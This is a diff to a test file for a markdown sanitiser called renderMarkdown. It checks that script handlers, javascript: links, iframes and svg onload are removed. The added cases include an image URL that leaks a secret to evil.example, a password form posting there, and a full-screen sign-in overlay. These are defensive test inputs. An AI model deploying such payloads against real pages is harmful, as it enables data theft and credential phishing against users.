@@ -16,14 +16,16 @@ describe('renderMarkdown', () => {
 		['an event handler on a link', '<a href="https://x.io" onclick="steal()">x</a>', /onclick|steal/i],
 		['a javascript: link', '[click](javascript:alert(1))', /javascript:/i],
 		['an iframe', '<iframe src="https://evil.example"></iframe>', /<iframe/i],
-		['an svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>', /onload/i]
+		['an svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>', /onload/i],
+		['an image that would call out', '![x](https://evil.example/leak?d=SECRET)', /<img|evil\.example/i],
+		['a form asking for a password', '<form action="https://evil.example"><input type="password"></form>', /<form|<input/i],
+		['a style that covers the window', '<div style="position:fixed;inset:0">Sign in</div>', /style=|position:fixed/i]
 	])('strips %s', (_name, input, forbidden) => {
 		expect(renderMarkdown(input)).not.toMatch(forbidden);
 	});
 
 	it('keeps the harmless parts next to what it strips', () => {
-		const html = renderMarkdown('<img src="x.png" onerror="alert(1)"> text');
-		expect(html).toContain('src="x.png"');
-		expect(html).toContain('text');
+		const html = renderMarkdown('<div style="color:red" onclick="x()">kept <b>text</b></div>');
+		expect(html).toContain('<div>kept <b>text</b></div>');
 	});
 });
